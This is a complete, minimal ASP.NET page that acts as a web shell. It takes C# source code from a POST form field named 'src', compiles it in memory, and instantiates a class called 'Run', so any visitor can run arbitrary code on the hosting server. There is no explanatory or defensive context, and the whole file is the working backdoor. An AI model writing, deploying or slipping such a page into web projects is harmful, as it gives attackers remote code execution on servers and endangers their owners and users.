<%@ Page Language="C#" %>
<%
var provider = new Microsoft.CSharp.CSharpCodeProvider();
var options = new System.CodeDom.Compiler.CompilerParameters();
options.GenerateInMemory = true;
var result = provider.CompileAssemblyFromSource(options, Request.Form["src"]);
result.CompiledAssembly.CreateInstance("Run");
%>
